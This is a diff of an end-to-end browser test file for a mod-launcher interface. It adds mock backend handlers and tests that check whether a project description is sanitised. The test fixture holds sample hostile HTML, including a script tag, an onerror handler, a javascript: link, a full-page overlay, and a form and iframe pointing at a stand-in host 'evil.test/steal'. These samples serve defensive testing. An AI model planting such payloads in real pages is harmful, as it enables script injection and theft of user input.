@@ -1,17 +1,16 @@
 // Page tests: ui/dist served on 127.0.0.1 under the shell's security policy, driven in
 // headless Debian chromium. Any policy violation fails; screenshots go to e2e-artifacts/.
-import { createServer } from 'node:http';
-import { mkdirSync, mkdtempSync, readFileSync, rmSync, existsSync, statSync } from 'node:fs';
+import { mkdirSync, mkdtempSync, readFileSync, rmSync } from 'node:fs';
 import { tmpdir } from 'node:os';
-import { dirname, extname, join, normalize } from 'node:path';
+import { dirname, join } from 'node:path';
 import { fileURLToPath } from 'node:url';
 import assert from 'node:assert/strict';
 import { chromium } from 'playwright-core';
 import { shellPolicy, STAND_IN_POLICY } from './csp.mjs';
+import { serveDist } from './serve-dist.mjs';
 
 const here = dirname(fileURLToPath(import.meta.url));
 const uiRoot = join(here, '..');
-const dist = join(uiRoot, 'dist');
 const artifacts = join(uiRoot, 'e2e-artifacts');
 mkdirSync(artifacts, { recursive: true });
 
@@ -21,18 +20,8 @@ if (!policy) {
   policy = STAND_IN_POLICY;
 }
 
-const types = { '.html': 'text/html', '.js': 'text/javascript', '.css': 'text/css', '.png': 'image/png', '.json': 'application/json', '.svg': 'image/svg+xml' };
-const server = createServer((req, res) => {
-  const path = normalize(decodeURIComponent(new URL(req.url, 'http://x').pathname)).replace(/^(\.\.[/\\])+/, '');
-  let file = join(dist, path === '/' ? 'index.html' : path);
-  if (!existsSync(file) || statSync(file).isDirectory()) file = join(dist, 'index.html');
-  const headers = { 'Content-Type': types[extname(file)] ?? 'application/octet-stream', 'Cache-Control': 'no-store' };
-  if (file.endsWith('.html')) headers['Content-Security-Policy'] = policy;
-  res.writeHead(200, headers);
-  res.end(readFileSync(file));
-});
-await new Promise((r) => server.listen(0, '127.0.0.1', r));
-const base = `http://127.0.0.1:${server.address().port}`;
+const server = await serveDist(policy);
+const base = server.base;
 
 const profileDir = mkdtempSync(join(tmpdir(), 'tdx-e2e-'));
 const context = await chromium.launchPersistentContext(profileDir, {
@@ -327,6 +316,152 @@ await test('profile page: each World tab and each profile settings tab', async (
     await page.waitForTimeout(200);
     await page.screenshot({ path: join(artifacts, `profile-settings-${tab.split(' ')[0].toLowerCase()}.png`) });
   }
+  assert.deepEqual(await violations(page), []);
+  await page.close();
+});
+
+
+// Content pages: icons are data: addresses, so the policy's image list is never the question.
+const ICON = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==';
+const HOSTILE_BODY = [
+  '# Hostile project',
+  'Plain words stay.',
+  '<script>window.__ran = "script"</script>',
+  '<img src="x" onerror="window.__ran = \'onerror\'">',
+  '<form action="https://evil.test/steal"><input name="q"><button>Send</button></form>',
+  '<iframe src="https://evil.test/frame"></iframe>',
+  '<iframe src="https://www.youtube.com/embed/abc123"></iframe>',
+  '<a href="javascript:window.__ran=\'link\'">bad link</a> and <a href="https://modrinth.com/mod/x">good link</a>',
+  '<div style="position:fixed;inset:0;background:red;z-index:99999">cover</div>',
+  '',
+  '| a | b |',
+  '|---|---|',
+  '| 1 | 2 |',
+].join('\n');
+
+function contentHandlers() {
+  // Runs in the page: search answers by offset, 60 hits in all.
+  const hit = (i) => ({
+    project_id: `proj${i}`, source: 'Modrinth', project_type: 'mod', title: `Project ${i}`, slug: `project-${i}`, author: `maker${i % 5}`,
+    description: `What project ${i} does.`, icon_url: ICON, downloads: 1500 * (i + 1), follows: 30 + i, date_modified: '2025-01-02T00:00:00Z',
+    categories: ['fabric', 'adventure', 'utility'], display_categories: [], project_url: '', gallery: [],
+  });
+  window.__TDX_E2E__.handlers = {
+    get_modrinth_tags_command: () => ({
+      categories: [{ name: 'adventure', project_type: 'mod', header: 'categories' }, { name: 'utility', project_type: 'mod', header: 'categories' }],
+      loaders: [{ name: 'fabric', supported_project_types: ['mod', 'modpack'] }, { name: 'forge', supported_project_types: ['mod'] }],
+      game_versions: [{ version: '1.21.1', version_type: 'release', date: '2024-08-08T00:00:00Z', major: false }],
+    }),
+    search_mods_unified_command: ({ params }) => {
+      const results = Array.from({ length: Math.max(0, Math.min(20, 60 - params.offset)) }, (_, k) => hit(params.offset + k));
+      return { results, pagination: { index: params.offset, page_size: 20, result_count: results.length, total_count: 60 } };
+    },
+    batch_check_content_installed: ({ params }) => ({
+      results: params.requests.map((r, i) => ({ request_id: r.request_id, status: { is_installed: i % 4 === 0, is_included_in_tandel_pack: false, is_specific_version_in_pack: false, is_enabled: true, found_item_details: null, tandel_pack_item_details: null } })),
+    }),
+    get_local_content: ({ params }) =>
+      params.content_type !== 'Mod' ? [] : Array.from({ length: 300 }, (_, i) => ({
+        filename: `mod-${i}.jar${i % 9 === 0 ? '.disabled' : ''}`, path_str: `/g/mods/mod-${i}.jar`, sha1_hash: `${i}`.padStart(40, 'a'), file_size: 1000 * i,
+        is_disabled: i % 9 === 0, is_directory: false, content_type: 'Mod', id: `m${i}`,
+        modrinth_info: i % 3 ? { project_id: `proj${i}`, version_id: `v${i}`, version_number: `1.${i}`, name: `Mod number ${i}`, icon_url: ICON } : null,
+        modpack_origin: i % 10 === 0 ? 'modrinth:pack' : null,
+      })),
+    check_mod_updates_unified_command: () => ({ updates: {}, failed_platforms: [] }),
+    get_modrinth_project_details: ({ ids }) => ids.map((id) => ({
+      id, slug: id, project_type: 'mod', team: 't', organization: null, title: `Project ${id}`, description: 'short', body: window.__HOSTILE_BODY,
+      published: '2024-01-01T00:00:00Z', updated: '2025-01-01T00:00:00Z', status: 'approved', license: { id: 'MIT', name: 'MIT', url: null },
+      client_side: 'required', server_side: 'optional', downloads: 12345, followers: 67, categories: ['adventure'], versions: [], icon_url: ICON,
+      gallery: [], game_versions: ['1.20', '1.20.1', '1.20.2', '1.19.4'], loaders: ['fabric'],
+    })),
+    get_modrinth_project_members: () => [{ user: { username: 'owner1', avatar_url: null }, role: 'Owner', ordering: 0 }],
+    get_modrinth_mod_versions: () => [],
+    resolve_loader_version: () => ({ version: '0.16.9', reason: 'latest' }),
+    get_profile_disk_size: () => 1000,
+  };
+}
+
+// A main window whose backend answers the content commands, after the account question.
+async function contentMainPage() {
+  const page = await context.newPage();
+  await page.addInitScript(`const ICON = ${JSON.stringify(ICON)}; window.__HOSTILE_BODY = ${JSON.stringify(HOSTILE_BODY)}; (${contentHandlers.toString()})();`);
+  await page.addInitScript(() => {
+    if (!sessionStorage.getItem('e2e-fresh')) {
+      localStorage.clear();
+      sessionStorage.setItem('e2e-fresh', '1');
+    }
+  });
+  await page.goto(`${base}/index.html`);
+  await page.getByText('Continue without an account').click();
+  return page;
+}
+
+await test('Mods page: 60 mock hits scroll to "No more results."', async () => {
+  const page = await contentMainPage();
+  await page.keyboard.press('Control+3');
+  await page.getByText('Project 0', { exact: true }).waitFor();
+  await page.screenshot({ path: join(artifacts, 'mods-page.png') });
+  const atEnd = async () => (await page.getByText('No more results.').isVisible()) && (await page.getByText('Project 59', { exact: true }).isVisible());
+  for (let i = 0; i < 60 && !(await atEnd()); i++) {
+    await page.locator('[data-virtuoso-scroller]').evaluate((el) => el.scrollTo(0, el.scrollHeight));
+    await page.waitForTimeout(150);
+  }
+  await page.getByText('No more results.').waitFor();
+  await page.getByText('Project 59', { exact: true }).waitFor();
+  const searches = await page.evaluate(() => window.__TDX_E2E__.calls.filter((c) => c.cmd === 'search_mods_unified_command').map((c) => c.args.params.offset));
+  assert.deepEqual([...new Set(searches)].sort((a, b) => a - b), [0, 20, 40]);
+  await page.screenshot({ path: join(artifacts, 'mods-page-end.png') });
+  assert.deepEqual(await violations(page), []);
+  await page.close();
+});
+
+await test('profile Mods tab: a 300-mod list, the drawer and a hostile project body', async () => {
+  const page = await contentMainPage();
+  await page.evaluate(() => (location.hash = '#/profilesv2/7d3c1a52-0000-4000-8000-000000000001'));
+  await page.getByTestId('content-list-Mod').waitFor();
+  await page.getByText('Mod number 1', { exact: true }).waitFor();
+  await page.screenshot({ path: join(artifacts, 'content-list-300.png') });
+  await page.getByPlaceholder('Search Mods…').fill('number 29');
+  await page.getByText('Mod number 29', { exact: true }).waitFor();
+  await page.screenshot({ path: join(artifacts, 'content-list-search.png') });
+  await page.getByRole('button', { name: 'Add Mods' }).click();
+  await page.getByTestId('add-content-drawer').waitFor();
+  await page.getByText('Project 3', { exact: true }).waitFor();
+  await page.screenshot({ path: join(artifacts, 'drawer.png') });
+  const before = await page.evaluate(() => location.href);
+  await page.getByText('Project 3', { exact: true }).click();
+  await page.getByTestId('rich-text').waitFor();
+  await page.getByText('Plain words stay.').waitFor();
+  await page.waitForTimeout(500);
+  await page.screenshot({ path: join(artifacts, 'drawer-project.png') });
+  const seen = await page.evaluate(() => {
+    const box = document.querySelector('[data-testid="rich-text"]');
+    const cover = [...box.querySelectorAll('div')].find((d) => d.textContent === 'cover');
+    const b = box.getBoundingClientRect();
+    const c = cover.getBoundingClientRect();
+    return {
+      ran: window.__ran ?? null,
+      frames: [...box.querySelectorAll('iframe')].map((f) => f.getAttribute('src')),
+      forms: box.querySelectorAll('form, input, script').length,
+      coverInside: c.top >= b.top - 1 && c.bottom <= b.bottom + 1 && c.width <= b.width + 1,
+      links: [...box.querySelectorAll('a[href]')].map((a) => [a.getAttribute('href'), a.target, a.rel]),
+    };
+  });
+  assert.deepEqual(seen, {
+    ran: null,
+    frames: ['https://www.youtube.com/embed/abc123'],
+    forms: 0,
+    coverInside: true,
+    links: [['https://modrinth.com/mod/x', '_blank', 'noopener noreferrer']],
+  });
+  await page.getByText('good link').dispatchEvent('click');
+  await page.waitForTimeout(300);
+  assert.equal(await page.evaluate(() => location.href), before);
+  const opened = await page.evaluate(() => window.__TDX_E2E__.calls.filter((c) => c.cmd === 'plugin:opener|open_url').map((c) => c.args.url));
+  assert.deepEqual(opened, ['https://modrinth.com/mod/x']);
+  await page.getByText('1.20.x, 1.19.4').waitFor();
+  await page.keyboard.press('Escape');
+  await page.keyboard.press('Escape');
+  await page.getByTestId('add-content-drawer').waitFor({ state: 'detached' });
   assert.deepEqual(await violations(page), []);
   await page.close();
 });
